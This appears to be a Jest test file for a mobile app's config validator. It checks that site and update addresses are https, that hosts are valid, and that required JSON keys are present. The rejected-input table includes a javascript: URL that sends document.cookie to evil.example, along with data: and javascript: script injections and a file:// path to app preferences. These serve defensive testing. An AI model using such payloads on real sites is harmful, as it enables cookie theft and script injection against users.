import { checkWebAddress, readDocument, webScheme, type AddressRules, type ConfigDocument } from './document';
import { sealingCheck, siteConfigOf, usableConfig } from './siteConfig';

const RELEASE = { allowHttp: false };
const PREVIEW = { allowHttp: true };

/** How the app judges a document it fetched, strict as a release build unless told otherwise. */
const usableDocument = (doc: ConfigDocument, rules: AddressRules = RELEASE) =>
  usableConfig(siteConfigOf(doc, JSON.stringify(doc), rules));

describe('the site address of a document', () => {
  // [address, release build, preview build]: true when taken.
  it.each<[string, unknown, boolean, boolean]>([
    ['https', 'https://kavora.example/', true, true],
    ['https with port, path, query and fragment', 'HTTPS://Kavora.Example:8443/fa/?a=1#top', true, true],
    ['an IPv6 host', 'https://[2001:db8::1]/', true, true],
    ['http', 'http://127.0.0.1:8090/site/', false, true],
    ['a script', "javascript:fetch('https://evil.example/?c='+document.cookie)", false, false],
    ['a script that looks like a web address', 'javascript://kavora.example/%0aalert(1)', false, false],
    ['a file', 'file:///data/data/com.kavora.app/shared_prefs/x.xml', false, false],
    ['data', 'data:text/html,<script>alert(1)</script>', false, false],
    ['an intent', 'intent://kavora.example/#Intent;scheme=https;end', false, false],
    ['empty', '', false, false],
    ['relative', '/site/', false, false],
    ['three slashes: a browser takes the path as the host', 'https:///site/', true, true],
    ['no host at all', 'https://', false, false],
    ['leading space', ' https://kavora.example/', false, false],
    ['a line break inside', 'https://kavora.example/\nx', false, false],
    ['a port out of range', 'https://kavora.example:70000/', false, false],
    ['not a text', 42, false, false],
    // What no browser opens, though it looks like a web address.
    ['a host with "<"', 'https://a<b/', false, false],
    ['a host with a bad escape', 'https://a%zz/', false, false],
    ['an IPv4 host out of range', 'https://999.1.1.1/', false, false],
    ['an IPv6 host too short', 'https://[1:2]/', false, false],
    ['an empty xn-- label', 'https://xn--/', false, false],
    ['a label of 130,000 characters', `https://xn--${'b'.repeat(130_000)}.test/`, false, false],
    // Persian names often hold a zero-width non-joiner.
    ['a Persian name', 'https://پیش\u200cبینی.ir/', true, true],
  ])('%s', (_case, url, release, preview) => {
    const doc = { url, version_code: '4' };
    const taken = (rules: { allowHttp: boolean }) => {
      const check = usableDocument(doc, rules);
      if (check.kind === 'unusable') expect(check.key).toBe('url');
      return check.kind === 'ok';
    };
    expect([taken(RELEASE), taken(PREVIEW)]).toEqual([release, preview]);
  });

  it('says why, with the reason the address parser gives', () => {
    expect(usableDocument({ url: 'https://a<b/', version_code: '4' })).toEqual({
      kind: 'unusable',
      key: 'url',
      reason: 'url "https://a<b/" is not an address a browser opens: host "a<b" is not a valid host',
    });
    // The address is checked before the version code, so it has to be good here for the second
    // reason to appear.
    expect(usableDocument({ url: 'https://kavora.example/', version_code: 'x' })).toEqual({
      kind: 'unusable',
      key: 'version_code',
      reason: 'version_code "x" is not a decimal integer',
    });
    // The version arrives as the text "4" and comes back as the number 4.
    expect(usableDocument({ url: 'https://kavora.example/', version_code: '4' })).toEqual({
      kind: 'ok',
      versionCode: 4,
      url: 'https://kavora.example/',
    });
  });

  it('is strict by default, as a release build is', () => {
    // No rules are passed, so this fails if the default ever becomes the preview's rules. The same
    // address would be taken with http allowed.
    expect(usableDocument({ url: 'http://kavora.example/', version_code: '4' })).toEqual({
      kind: 'unusable',
      key: 'url',
      reason: 'url "http://kavora.example/" is not https',
    });
  });

  it('names update_url when the download address is not https', () => {
    expect(checkWebAddress('http://dl.kavora.example/k.apk', 'update_url', RELEASE)).toEqual(
      expect.objectContaining({ kind: 'refused', key: 'update_url' }),
    );
    expect(checkWebAddress('http://127.0.0.1:8090/k.apk', 'update_url', PREVIEW)).toMatchObject({
      kind: 'ok',
      url: 'http://127.0.0.1:8090/k.apk',
      scheme: 'http',
    });
    expect(webScheme('https://dl.kavora.example/k.apk')).toBe('https');
  });
});

describe('reading a document and checking it for sealing', () => {
  // Patterns are used because the text after "not JSON: " comes from the JavaScript engine. The
  // other reasons are the app's own and are matched from start to end.
  it.each([
    ['not JSON', '{"url":', /^not JSON: /],
    ['an array', '["https://kavora.example/"]', /^not a JSON object \(top level is an array\)$/],
    ['null', 'null', /^not a JSON object \(top level is null\)$/],
    ['a text', '"https://kavora.example/"', /^not a JSON object \(top level is string\)$/],
  ])('%s is no document', (_case, text, reason) => {
    const read = readDocument(text);
    expect(read.kind).toBe('not-object');
    // The condition only narrows the type for the compiler; the expectation before it already
    // fails when the text is read as a document.
    if (read.kind === 'not-object') expect(read.reason).toMatch(reason);
  });

  // update_url holds a package name, not a web address, and the document still passes: sealing
  // asks of this key only that it is a text.
  const whole = {
    url: 'https://kavora.example/',
    instagram: 'kavora',
    telegram: 'kavora',
    share: 'x',
    version_code: '4',
    update_url: 'com.kavora.app',
  };
  it.each([
    ['whole', whole, null],
    ['without share', { ...whole, share: undefined }, ['share', 'missing key "share"']],
    ['a number as version_code', { ...whole, version_code: 4 }, ['version_code', 'key "version_code" is not a string']],
    ['an http url', { ...whole, url: 'http://kavora.example/' }, ['url', 'url "http://kavora.example/" is not https']],
  ])('sealing a document %s', (_case, doc, refused) => {
    // A key set to undefined still counts as present for the "in" test, and would be reported as
    // "not a string". Dropping it makes the key truly missing.
    const fields = Object.fromEntries(Object.entries(doc).filter(([, v]) => v !== undefined));
    const check = sealingCheck(fields);
    // The numeric version_code is caught by the loop over the keys, before usableDocument runs,
    // hence the wording "is not a string" and not "is not a text". The http address passes that
    // loop and is refused afterwards by the default release rules.
    if (refused === null) expect(check.kind).toBe('ok');
    else expect(check).toEqual({ kind: 'unusable', key: refused[0], reason: refused[1] });
  });
});
